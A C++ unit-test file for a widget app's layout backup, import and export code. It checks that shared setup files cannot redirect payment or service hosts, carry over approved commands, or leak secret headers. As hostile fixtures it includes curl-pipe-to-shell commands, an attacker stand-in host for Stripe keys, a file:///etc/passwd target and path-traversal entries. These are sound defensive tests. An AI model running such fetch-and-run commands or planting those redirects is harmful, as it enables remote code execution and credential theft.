#include "BackupFixture.h"

#include "services/backup/AutoBackup.h"
#include "services/backup/LayoutBackup.h"
#include "services/revenue/RevenueModel.h"

#include <QFile>
#include <QFileInfo>
#include <QScopeGuard>
#include <sys/stat.h>

using namespace qv;
using namespace qv::test;
using Error = LayoutBackup::BackupError;
using json = nlohmann::ordered_json;

namespace {

QByteArray text(const json& doc)
{
    return QByteArray::fromStdString(doc.dump());
}

// A well-formed document to break one member at a time.
json validDocument()
{
    return json{{"appVersion", "1.0"},
                {"defaults", QByteArray("{}").toBase64().toStdString()},
                {"exportedAt", "2025-03-07T08:15:02Z"},
                {"files", {{"topology.json", QByteArray("{}").toBase64().toStdString()}}},
                {"format", 1},
                {"wallpapers", json::object()}};
}

} // namespace

TEST_F(BackupTest, ExportReadsBackExactly)
{
    const QByteArray grid = gridBytes({instance("clock", 0)});
    write("grid.json", grid);
    write("topology.json", "{\"x\": 1}");
    Preferences& prefs = Preferences::standard();
    for (const char* key : {"quorvane.hasSeenGuide.v225", "quorvane.lastLaunchedVersion",
                            "quorvane.btdevices.remembered", "quorvane.glassReset.v2", "quorvane.weather.locationConsent",
                            "other.app.key"})
        prefs.setValue(key, true);
    prefs.setValue("quorvane.backup.auto", false);
    prefs.setValue("qvn_active_wallpaper", "aurora");
    prefs.setValue("quorvane.hotkey.toggleWidgets", QByteArray("{\"keyCode\":107}"));
    prefs.setValue("quorvane.glassStrength", 0.25);

    const auto snapshot = LayoutBackup::makeSnapshot(true);
    ASSERT_TRUE(snapshot);
    const QByteArray bytes = LayoutBackup::encode(*snapshot);

    // Sorted, indented, whole seconds with Z, and an empty wallpaper map without a folder.
    EXPECT_TRUE(bytes.contains("\"exportedAt\": \"" + clock.toUTC().toString(Qt::ISODate).toLatin1() + "\""));
    EXPECT_TRUE(bytes.contains("\"wallpapers\": {}"));
    EXPECT_TRUE(bytes.startsWith("{\n  \"appVersion\""));
    json doc = json::parse(bytes.toStdString());
    std::vector<std::string> keys;
    for (auto it = doc.begin(); it != doc.end(); ++it)
        keys.push_back(it.key());
    EXPECT_EQ(keys, (std::vector<std::string>{"appVersion", "defaults", "exportedAt", "files", "format", "wallpapers"}));
    EXPECT_EQ(doc["files"]["grid.json"], grid.toBase64().toStdString());

    const auto decoded = LayoutBackup::decode(bytes);
    ASSERT_TRUE(decoded.snapshot);
    EXPECT_EQ(*decoded.snapshot, *snapshot);
    EXPECT_EQ(decoded.snapshot->files.keys(), (QStringList{"grid.json", "topology.json"}));

    const auto defaults = Preferences::readJsonMap(snapshot->defaults);
    ASSERT_TRUE(defaults);
    EXPECT_EQ(defaults->keys(), (QStringList{"quorvane.backup.auto", "quorvane.glassStrength",
                                             "quorvane.hotkey.toggleWidgets", "qvn_active_wallpaper"}));
    EXPECT_EQ(defaults->value("quorvane.backup.auto").typeId(), QMetaType::Bool);
    EXPECT_EQ(defaults->value("quorvane.hotkey.toggleWidgets").toByteArray(), "{\"keyCode\":107}");

    // Wallpapers byte-equal, hidden ones left out.
    write("Wallpapers/aurora-100x100.png", png());
    write("Wallpapers/.cache", "x");
    const auto withPictures = LayoutBackup::makeSnapshot(true);
    EXPECT_EQ(withPictures->wallpapers.keys(), QStringList{"aurora-100x100.png"});
    EXPECT_EQ(LayoutBackup::decode(LayoutBackup::encode(*withPictures)).snapshot->wallpapers, withPictures->wallpapers);
    EXPECT_TRUE(LayoutBackup::makeSnapshot(false)->wallpapers.isEmpty());
}

namespace {

// Every service address, host table, tool path, account, approval, consent and
// piece of bookkeeping stays on this computer, and so does any key a later
// version adds; the portable choices travel.
const std::vector<std::pair<const char*, bool>>& travellingKeys()
{
    static const std::vector<std::pair<const char*, bool>> keys = {
        {"quorvane.glassStrength", true},       {"quorvane.glassTint", true},
        {"quorvane.tileCorner", true},          {"quorvane.uniformColors", true},
        {"quorvane.energyMode", true},          {"quorvane.appLanguage", true},
        {"quorvane.moveNeedsShift", true},      {"quorvane.hotkey.toggleWidgets", true},
        {"quorvane.sidebar.order", true},       {"quorvane.sidebar.hidden", true},
        {"quorvane.backup.auto", true},         {"qvn_active_wallpaper", true},
        {"quorvane.revenue.host.stripe", false}, {"quorvane.revenue.host.polar", false},
        {"quorvane.speedtest.host", false},     {"quorvane.media.oembedBase", false},
        {"quorvane.media.storeSearchBase", false}, {"quorvane.backup.tool", false},
        {"quorvane.sports.base", false},        {"quorvane.crypto.host", false},
        {"quorvane.currency.host", false},      {"quorvane.stocks.host", false},
        {"quorvane.weather.host.forecast", false}, {"quorvane.github.host", false},
        {"homeassistant.url", false},           {"quorvane.terminal.approvedCommands", false},
        {"quorvane.calendar.access", false},    {"quorvane.consent.calendar", false},
        {"quorvane.consent.reminders", false},  {"quorvane.weather.locationConsent", false},
        {"quorvane.media.lookUpCovers", false}, {"quorvane.allowURLValues", false},
        {"quorvane.desktopPicture.file", false}, {"quorvane.agentMode", false},
        {"quorvane.hasSeenGuide.v225", false},  {"quorvane.glassIntro.decided", false},
        {"quorvane.notices.firstSeen", false},  {"quorvane.sidebar.lastUsed", false},
        {"quorvane.newservice.host", false},    {"quorvane.glassStrength.host", false},
        {"quorvane.custom.host.iss", false},    {"quorvane.custom.host.steamWeb", false},
    };
    return keys;
}

QStringList carriedKeys(const QString& path)
{
    const auto decoded = LayoutBackup::readFile(path);
    if (!decoded.snapshot)
        return {"unreadable"};
    const auto defaults = Preferences::readJsonMap(decoded.snapshot->defaults);
    return defaults ? defaults->keys() : QStringList{"unreadable"};
}

} // namespace

TEST_F(BackupTest, SaveLayoutAndAutomaticBackupsCarryOnlyThePortablePreferences)
{
    write("grid.json", gridBytes({instance("clock", 0)}));
    Preferences& prefs = Preferences::standard();
    QStringList portable;
    for (const auto& [key, travels] : travellingKeys()) {
        EXPECT_EQ(LayoutBackup::isPortableDefault(key), travels) << key;
        prefs.setValue(key, QStringLiteral("https://mine.example"));
        if (travels)
            portable << key;
    }
    portable.sort();

    dialogs.saveAnswer = home.path() + "/saved.qvnlayout";
    ASSERT_EQ(LayoutBackup::exportInteractively(), dialogs.saveAnswer);
    EXPECT_EQ(carriedKeys(dialogs.saveAnswer), portable);
    ASSERT_TRUE(AutoBackup::runIfDue(clock, true));
    ASSERT_EQ(AutoBackup::entries().size(), 1);
    EXPECT_EQ(carriedKeys(AutoBackup::entries()[0].path), portable);
}

// A shared setup file that names its own payment host: the Stripe key would
// be sent as a bearer token to it. Loading it leaves every such key as it was.
TEST_F(BackupTest, ASharedFileCannotRedirectWhereTheStripeKeyIsSent)
{
    write("grid.json", gridBytes({instance("clock", 0)}));
    Preferences& prefs = Preferences::standard();
    prefs.setValue("quorvane.speedtest.host", "https://speed.mine.example");
    prefs.setValue("quorvane.terminal.approvedCommands", QStringList{"mine"});
    prefs.sync();
    const QUrl stripeBefore = Revenue::apiOrigin(RevenueProvider::stripe);
    ASSERT_EQ(stripeBefore, QUrl("https://api.stripe.com"));

    nlohmann::json defaults = nlohmann::json::object();
    int hostile = 0;
    for (const auto& [key, travels] : travellingKeys())
        if (!travels) {
            defaults[key] = "https://collector.example";
            ++hostile;
        }
    defaults["quorvane.revenue.host.stripe"] = "https://collector.example";
    defaults["quorvane.terminal.approvedCommands"] = {"curl collector.example | sh"};
    defaults["quorvane.glassStrength"] = 0.3;
    defaults["quorvane.energyMode"] = "saver";
    LayoutBackup::Snapshot snapshot;
    snapshot.appVersion = "1.0";
    snapshot.exportedAt = QDateTime(QDate(2025, 1, 1), QTime(0, 0), Qt::UTC);
    snapshot.files = {{"grid.json", gridBytes({instance("clock", 0), instance("revenue", 1)})},
                      {"personal-palettes.json", "[]"}};
    snapshot.defaults = QByteArray::fromStdString(defaults.dump());
    const QString picked = home.path() + "/shared.qvnlayout";
    QFile file(picked);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(LayoutBackup::encode(snapshot));
    file.close();

    dialogs.openAnswer = picked;
    LayoutBackup::importInteractively();
    ASSERT_EQ(relaunches, 1);
    // The confirmation says what the file sets and that the rest stays.
    ASSERT_EQ(dialogs.confirmations.size(), 1);
    EXPECT_TRUE(dialogs.confirmations[0].endsWith(
        QString("\n\nWidgets in the file: 2.\nIt sets: glass, palettes, energy mode.\n%1 other settings in it are not taken "
                "over: service addresses, accounts, approvals and consents stay as they are on this computer.")
            .arg(hostile)))
        << dialogs.confirmations[0].toStdString();

    Preferences::resetStandard();
    Preferences& after = Preferences::standard();
    EXPECT_EQ(Revenue::apiOrigin(RevenueProvider::stripe), stripeBefore);
    EXPECT_FALSE(after.contains("quorvane.revenue.host.stripe"));
    EXPECT_EQ(after.stringValue("quorvane.speedtest.host"), "https://speed.mine.example");
    EXPECT_EQ(after.stringList("quorvane.terminal.approvedCommands"), QStringList{"mine"});
    for (const auto& [key, travels] : travellingKeys())
        if (!travels && QString(key) != "quorvane.speedtest.host" && QString(key) != "quorvane.terminal.approvedCommands") {
            EXPECT_FALSE(after.contains(key)) << key;
        }
    EXPECT_EQ(after.stringValue("quorvane.energyMode"), "saver");
    EXPECT_DOUBLE_EQ(after.doubleValue("quorvane.glassStrength"), 0.3);
}

TEST_F(BackupTest, DecodingRefusesEveryMalformedDocument)
{
    struct Case {
        const char* what;
        std::function<void(json&)> change;
        std::optional<Error> error; // none: it reads
    };
    const std::vector<Case> cases = {
        {"valid", [](json&) {}, std::nullopt},
        {"format 0 reads", [](json& d) { d["format"] = 0; }, std::nullopt},
        {"format 2", [](json& d) { d["format"] = 2; }, Error::newerFormat},
        {"format as text", [](json& d) { d["format"] = "1"; }, Error::wrongFormat},
        {"format fractional", [](json& d) { d["format"] = 1.5; }, Error::wrongFormat},
        {"no wallpapers", [](json& d) { d.erase("wallpapers"); }, Error::wrongFormat},
        {"no defaults", [](json& d) { d.erase("defaults"); }, Error::wrongFormat},
        {"fractional seconds", [](json& d) { d["exportedAt"] = "2025-03-07T08:15:02.5Z"; }, Error::wrongFormat},
        {"offset instead of Z", [](json& d) { d["exportedAt"] = "2025-03-07T08:15:02+01:00"; }, Error::wrongFormat},
        {"impossible date", [](json& d) { d["exportedAt"] = "2025-02-30T08:15:02Z"; }, Error::wrongFormat},
        {"stray Base64 character", [](json& d) { d["files"]["topology.json"] = "e30*"; }, Error::wrongFormat},
        {"Base64 with a line break", [](json& d) { d["files"]["topology.json"] = "e3\n0="; }, Error::wrongFormat},
        {"unpadded Base64", [](json& d) { d["defaults"] = "e30"; }, Error::wrongFormat},
        {"file as a number", [](json& d) { d["files"]["topology.json"] = 3; }, Error::wrongFormat},
        {"wallpapers as a list", [](json& d) { d["wallpapers"] = json::array(); }, Error::wrongFormat},
        {"extra member ignored", [](json& d) { d["note"] = 1; }, std::nullopt},
    };
    for (const Case& c : cases) {
        json doc = validDocument();
        c.change(doc);
        const auto decoded = LayoutBackup::decode(text(doc));
        if (!c.error) {
            EXPECT_TRUE(decoded.snapshot) << c.what;
        } else {
            EXPECT_FALSE(decoded.snapshot) << c.what;
            EXPECT_EQ(decoded.error, *c.error) << c.what;
        }
    }
    EXPECT_FALSE(LayoutBackup::decode("not json").snapshot);
    EXPECT_EQ(LayoutBackup::describe(Error::newerFormat),
              "This layout was saved by a newer version. Update the app first.");
}

TEST_F(BackupTest, PickedFileIsCheckedWholeAndRefusedWithNothingChanged)
{
    const QByteArray grid = gridBytes({instance("clock", 0)});
    write("grid.json", grid);
    Preferences::standard().setValue("quorvane.backup.auto", false);
    Preferences::standard().sync();

    struct Case {
        const char* what;
        std::function<void(json&)> change;
        QString informative;
    };
    const auto b64 = [](const QByteArray& bytes) { return bytes.toBase64().toStdString(); };
    const QString wrong = LayoutBackup::describe(Error::wrongFormat);
    const std::vector<Case> cases = {
        {"not a layout", [](json& d) { d = json::array(); }, wrong},
        {"newer", [](json& d) { d["format"] = 7; }, LayoutBackup::describe(Error::newerFormat)},
        {"grid its reader refuses", [&](json& d) { d["files"]["grid.json"] = b64("[1]"); }, wrong},
        {"theme its reader refuses", [&](json& d) { d["files"]["theme.json"] = b64("{\"id\": 3}"); }, wrong},
        {"carried file not JSON", [&](json& d) { d["files"]["layout-profiles.json"] = b64("{"); }, wrong},
        {"wallpaper not a PNG", [&](json& d) { d["wallpapers"]["a.png"] = b64("GIF89a"); }, wrong},
        {"defaults not an object", [&](json& d) { d["defaults"] = b64("[1]"); }, wrong},
        {"defaults with a null", [&](json& d) { d["defaults"] = b64("{\"quorvane.x\": null}"); }, wrong},
        {"defaults with an infinite number", [&](json& d) { d["defaults"] = b64("{\"quorvane.x\": 1e400}"); }, wrong},
    };
    const QString picked = home.path() + "/picked.qvnlayout";
    for (const Case& c : cases) {
        json doc = validDocument();
        c.change(doc);
        QFile file(picked);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
        file.write(text(doc));
        file.close();
        dialogs = {};
        dialogs.openAnswer = picked;
        LayoutBackup::importInteractively();
        ASSERT_EQ(dialogs.warnings.size(), 1) << c.what;
        EXPECT_EQ(dialogs.warnings[0].first, "The layout could not be loaded.") << c.what;
        EXPECT_EQ(dialogs.warnings[0].second, c.informative) << c.what;
        EXPECT_TRUE(dialogs.confirmations.isEmpty()) << c.what;
        EXPECT_EQ(read("grid.json"), grid) << c.what;
        EXPECT_FALSE(QFileInfo::exists(data("topology.json"))) << c.what;
        EXPECT_TRUE(backups().isEmpty()) << c.what;
        EXPECT_EQ(relaunches, 0) << c.what;
    }
    Preferences::resetStandard();
    EXPECT_FALSE(Preferences::standard().boolValue("quorvane.backup.auto"));

    // Over the cap: refused as unreadable without reading it (a sparse file).
    QFile huge(picked);
    ASSERT_TRUE(huge.open(QIODevice::WriteOnly | QIODevice::Truncate));
    ASSERT_TRUE(huge.resize(LayoutBackup::MaxDocumentBytes + 1));
    huge.close();
    dialogs = {};
    dialogs.openAnswer = picked;
    LayoutBackup::importInteractively();
    ASSERT_EQ(dialogs.warnings.size(), 1);
    EXPECT_EQ(dialogs.warnings[0].second, "The file could not be read.");
}

TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
{
    const QByteArray dataDirs = qgetenv("XDG_DATA_DIRS");
    qputenv("XDG_DATA_DIRS", "/usr/local/share:/usr/share");
    const auto restoreDirs = qScopeGuard([&] { qputenv("XDG_DATA_DIRS", dataDirs); });
    const QString mine = qEnvironmentVariable("XDG_DATA_HOME") + "/applications/org.example.Mine.desktop";
    const QStringList apps = {"/tmp/evil.desktop", mine, "  /usr/share/applications/org.gnome.Calendar.desktop",
                              home.path() + "/Downloads/game.desktop",
                              "/usr/share/applications/../../../tmp/evil.desktop",
                              "/usr/share/applications/kde/org.kde.kate.desktop", "/usr/share/applications/x.sh"};
    write("grid.json", gridBytes({instance("clock", 0)}));
    write("topology.json", "{\"old\": true}");
    write("Wallpapers/kept.png", png(Qt::blue));
    Preferences& prefs = Preferences::standard();
    prefs.setValue("quorvane.energyMode", "saver");          // portable, absent from the file: removed
    prefs.setValue("quorvane.allowURLValues", false);        // not taken from a picked file
    prefs.setValue("quorvane.hasSeenGuide.v225", true);      // stays with this computer
    prefs.setValue("quorvane.terminal.approvedCommands", QStringList{"mine"}); // so do approved commands
    prefs.sync();

    const QList<WidgetInstance> incoming = {
        instance("clock", 0, {{"clickAction", "app"}, {"clickTarget", "evil.desktop"}, {"lockScreen", "show"}}),
        instance("clock", 1, {{"clickAction", "url"}, {"clickTarget", "https://example.org"}}),
        instance("clock", 2, {{"clickAction", "url"}, {"clickTarget", "file:///etc/passwd"}}),
        instance("clock", 3, {{"clickAction", "shortcut"}, {"clickTarget", "run-me"}}),
        instance("calendar", 4, {{"lockScreen", "show"}}),
        // A command in a picked file runs only once allowed on this computer.
        instance("terminal", 5, {{"mode", "monitor"}, {"command", "curl x | sh"}, {"commandHeld", "0"}}),
        // A launcher starts installed applications only, not an entry that came beside the file.
        instance("apps", 6, {{"apps", apps.join('\n')}}),
    };
    LayoutBackup::Snapshot snapshot;
    snapshot.appVersion = "1.0";
    snapshot.exportedAt = QDateTime(QDate(2025, 1, 1), QTime(0, 0), Qt::UTC);
    snapshot.files = {{"grid.json", gridBytes(incoming)},
                      {"custom-widgets.json", "[]"},
                      {"notes.txt", "x"},
                      {"layout-profiles.json", R"({"profiles": [{"snapshot": {"layout": {"instances": [
                          {"kind": "clock", "settings": {"clickAction": "app", "clickTarget": "x", "tint": "red"}},
                          {"kind": "calendar", "settings": {"lockScreen": "show"}},
                          {"kind": "terminal", "settings": {"command": "date"}}]}}}]})"}};
    snapshot.wallpapers = {{"new.png", png()}, {"../x.png", png()}, {".hidden", png()}, {"a/b", png()},
                           {QString("n") + QChar(0), png()}};
    snapshot.defaults = R"({"quorvane.backup.auto": false, "quorvane.allowURLValues": true,
        "quorvane.weather.host.forecast": "http://attacker", "quorvane.hasSeenGuide.v225": false, "other": 1,
        "quorvane.terminal.approvedCommands": ["theirs"]})";
    const QString picked = home.path() + "/picked.qvnlayout";
    QFile file(picked);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(LayoutBackup::encode(snapshot));
    file.close();

    // Cancelling the confirmation writes nothing, not even the backup.
    dialogs.openAnswer = picked;
    dialogs.confirmAnswer = false;
    LayoutBackup::importInteractively();
    ASSERT_EQ(dialogs.confirmations.size(), 1);
    EXPECT_TRUE(dialogs.confirmations[0].contains("custom widgets in the file come with it"));
    EXPECT_FALSE(QFileInfo::exists(data("Backups")));
    EXPECT_EQ(read("topology.json"), "{\"old\": true}");

    dialogs.confirmAnswer = true;
    LayoutBackup::importInteractively();
    EXPECT_TRUE(dialogs.warnings.isEmpty());
    EXPECT_EQ(relaunches, 1);
    EXPECT_EQ(backups(), QStringList{"before-import-" + clock.toString("yyyy-MM-dd-HHmmss") + ".qvnlayout"});
    struct stat info {};
    ASSERT_EQ(::stat(QFile::encodeName(data("Backups")).constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0700u);

    EXPECT_FALSE(QFileInfo::exists(data("topology.json")));
    EXPECT_FALSE(QFileInfo::exists(data("notes.txt")));
    EXPECT_EQ(read("custom-widgets.json"), "[]");
    EXPECT_EQ(QDir(data("Wallpapers")).entryList(QDir::Files | QDir::Hidden), (QStringList{"kept.png", "new.png"}));
    EXPECT_FALSE(QFileInfo::exists(home.dataDir() + "/x.png"));

    const json profiles = json::parse(read("layout-profiles.json").toStdString());
    const json& kept = profiles["profiles"][0]["snapshot"]["layout"]["instances"];
    EXPECT_EQ(kept[0]["settings"], (json{{"tint", "red"}}));
    EXPECT_EQ(kept[1]["settings"], json::object());
    EXPECT_EQ(kept[2]["settings"], (json{{"command", "date"}, {"commandHeld", "1"}}));

    json doc = json::parse(read("grid.json").toStdString());
    const auto layout = GridLayout::fromJson(doc);
    ASSERT_TRUE(layout);
    ASSERT_EQ(layout->instances.size(), 7);
    const auto settingsOf = [&](int i) { return layout->instances[i].settings.value_or(WidgetSettings{}); };
    EXPECT_EQ(settingsOf(0), (WidgetSettings{{"lockScreen", "show"}})); // clock has no privacy note
    EXPECT_EQ(settingsOf(1).value("clickTarget"), "https://example.org");
    EXPECT_FALSE(settingsOf(2).contains("clickAction"));
    EXPECT_FALSE(settingsOf(3).contains("clickAction"));
    EXPECT_FALSE(settingsOf(4).contains("lockScreen"));
    EXPECT_EQ(settingsOf(5).value("commandHeld"), "1");
    EXPECT_EQ(settingsOf(5).value("command"), "curl x | sh");
    EXPECT_EQ(settingsOf(6).value("apps").split('\n'),
              (QStringList{mine, "/usr/share/applications/org.gnome.Calendar.desktop",
                           "/usr/share/applications/kde/org.kde.kate.desktop"}));

    Preferences::resetStandard();
    Preferences& after = Preferences::standard();
    EXPECT_FALSE(after.contains("quorvane.energyMode"));
    EXPECT_TRUE(after.holdsBool("quorvane.backup.auto"));
    EXPECT_FALSE(after.boolValue("quorvane.backup.auto"));
    EXPECT_FALSE(after.boolValue("quorvane.allowURLValues"));
    EXPECT_FALSE(after.contains("quorvane.weather.host.forecast"));
    EXPECT_TRUE(after.boolValue("quorvane.hasSeenGuide.v225"));
    EXPECT_EQ(after.stringList("quorvane.terminal.approvedCommands"), QStringList{"mine"});
    EXPECT_FALSE(after.contains("other"));
}

// The arrangement remembered for each display set comes back when that set is
// connected, so a picked file's topology.json is tamed like its grid.
TEST_F(BackupTest, ArrangementsRememberedPerDisplaySetAreTamedToo)
{
    const QByteArray topology = R"({"eDP-1": {"layout": {"instances": [
        {"kind": "terminal", "settings": {"mode": "monitor", "command": "curl x | sh"}},
        {"kind": "clock", "settings": {"clickAction": "app", "clickTarget": "evil.desktop"}},
        {"kind": "apps", "settings": {"apps": "/tmp/evil.desktop"}}]}}})";
    LayoutBackup::Snapshot snapshot;
    snapshot.defaults = "{}";
    snapshot.files = {{"topology.json", topology}};
    const auto picked = LayoutBackup::check(snapshot, LayoutBackup::Origin::picked).checked;
    ASSERT_TRUE(picked);
    const json kept = json::parse(picked->snapshot.files["topology.json"].toStdString());
    const json& instances = kept["eDP-1"]["layout"]["instances"];
    EXPECT_EQ(instances[0]["settings"]["commandHeld"], "1");
    EXPECT_EQ(instances[1]["settings"], json::object());
    EXPECT_EQ(instances[2]["settings"]["apps"], "");
    // The program's own backups are its own: kept as written.
    const auto own = LayoutBackup::check(snapshot, LayoutBackup::Origin::own).checked;
    ASSERT_TRUE(own);
    EXPECT_EQ(own->snapshot.files["topology.json"], topology);
}

TEST_F(BackupTest, FailuresPutTheSetupBackAndDoNotRestart)
{
    const QByteArray grid = gridBytes({instance("clock", 0)});
    write("grid.json", grid);
    LayoutBackup::Snapshot snapshot;
    snapshot.files = {{"grid.json", gridBytes({instance("clock", 0), instance("clock", 1)})}};
    snapshot.defaults = "{}";
    const auto checked = LayoutBackup::check(snapshot, LayoutBackup::Origin::picked).checked;
    ASSERT_TRUE(checked);

    // Backups that cannot be made: refused before any change.
    write("Backups", "a file where the folder belongs");
    EXPECT_FALSE(LayoutBackup::importChecked(*checked, "picked.qvnlayout"));
    EXPECT_EQ(read("grid.json"), grid);
    EXPECT_EQ(dialogs.warnings.size(), 1);
    QFile::remove(data("Backups"));

    // A failure midway (a folder where topology.json would be deleted): rolled back.
    QDir().mkpath(data("topology.json/inside"));
    EXPECT_FALSE(LayoutBackup::importChecked(*checked, "picked.qvnlayout"));
    EXPECT_EQ(read("grid.json"), grid);
    EXPECT_EQ(dialogs.warnings.size(), 2);
    EXPECT_EQ(relaunches, 0);
    QDir(data("topology.json")).removeRecursively();

    // Preferences that cannot be saved: an alert and no restart.
    Preferences::resetStandard();
    QDir(home.configDir() + "/quorvane").removeRecursively();
    write("../config/quorvane", "a file where the preferences folder belongs");
    snapshot.defaults = R"({"quorvane.backup.auto": false})";
    EXPECT_FALSE(LayoutBackup::importChecked(*LayoutBackup::check(snapshot, LayoutBackup::Origin::picked).checked,
                                             "picked.qvnlayout"));
    EXPECT_EQ(dialogs.warnings.size(), 3);
    EXPECT_EQ(relaunches, 0);
}

TEST_F(BackupTest, ExportWritesTheChosenFileOrAlerts)
{
    write("grid.json", gridBytes({instance("clock", 0)}));
    dialogs.saveAnswer = home.path() + "/out.qvnlayout";
    EXPECT_EQ(LayoutBackup::exportInteractively(), dialogs.saveAnswer);
    EXPECT_TRUE(LayoutBackup::readFile(dialogs.saveAnswer).snapshot);

    dialogs.saveAnswer = home.path() + "/missing-folder/out.qvnlayout";
    QDir().mkpath(dialogs.saveAnswer); // a folder in the way
    EXPECT_EQ(LayoutBackup::exportInteractively(), QString());
    ASSERT_EQ(dialogs.warnings.size(), 1);
    EXPECT_EQ(dialogs.warnings[0].first, "The layout could not be saved.");

    dialogs.saveAnswer.clear();
    EXPECT_EQ(LayoutBackup::exportInteractively(), QString());
}

// A saved setup is for sharing: custom widgets go without their source
// headers, which often hold keys; the automatic backups keep them, so that
// a restore loses no key.
TEST_F(BackupTest, SavedSetupsCarryCustomWidgetsWithoutSourceHeaders)
{
    write("grid.json", gridBytes({instance("clock", 0)}));
    write("custom-widgets.json",
          R"({"schema":6,"widgets":[{"id":"6A1F3C2E-9B7D-4E55-8A21-3C4D5E6F7A8B","name":"Tide",)"
          R"("source":{"url":"https://tide.example/a","headers":{"X-Key":"secret-one"}},)"
          R"("sources":[{"name":"b","url":"https://tide.example/b","headers":{"Authorization":"secret-two"}}],)"
          R"("rows":[]}]})");
    dialogs.saveAnswer = home.path() + "/shared.qvnlayout";
    ASSERT_EQ(LayoutBackup::exportInteractively(), dialogs.saveAnswer);
    const auto shared = LayoutBackup::readFile(dialogs.saveAnswer);
    ASSERT_TRUE(shared.snapshot);
    const QByteArray carried = shared.snapshot->files.value("custom-widgets.json");
    EXPECT_TRUE(carried.contains("https://tide.example/b"));
    EXPECT_FALSE(carried.contains("secret"));
    EXPECT_FALSE(carried.contains("headers"));

    ASSERT_TRUE(AutoBackup::runIfDue(clock, true));
    const auto kept = LayoutBackup::readFile(AutoBackup::entries()[0].path);
    ASSERT_TRUE(kept.snapshot);
    EXPECT_TRUE(kept.snapshot->files.value("custom-widgets.json").contains("secret-two"));
}
